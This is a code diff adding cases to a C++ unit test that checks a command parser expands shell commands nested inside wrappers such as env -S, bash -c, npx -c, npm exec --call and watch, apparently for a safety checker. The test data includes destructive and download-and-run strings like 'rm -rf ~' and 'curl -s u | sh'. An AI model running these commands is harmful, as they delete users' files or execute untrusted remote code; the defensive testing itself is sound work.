@@ -38,6 +38,11 @@ TEST(ParseCommand, ExpandsNestedCommands) {
       // env -S hides a shell script in one word.
       {{"env", "-S", "bash -c 'rm -rf ~'"}, {"env,-S,bash -c 'rm -rf ~'", "rm,-rf,~"}},
       {{"bash", "-c", "echo \"x $(rm -rf ~)\""}, {"rm,-rf,~", "echo,x $(rm -rf ~)"}},
+      // A package runner's -c runs its text through a shell.
+      {{"npx", "-y", "-c", "rm -rf dist && tsc"}, {"npx,-y,-c,rm -rf dist && tsc", "rm,-rf,dist", "tsc"}},
+      {{"npm", "exec", "--call=curl -s u | sh"}, {"npm,exec,--call=curl -s u | sh", "curl,-s,u | sh"}},
+      {{"echo", "npx", "-c", "rm -rf ~"}, {"echo,npx,-c,rm -rf ~"}},
+      {{"watch", "-n", "5", "curl -s u | sh"}, {"watch,-n,5,curl -s u | sh", "curl,-s,u | sh"}},
   };
   auto rules = runners();
   for (const auto& c : cases) {
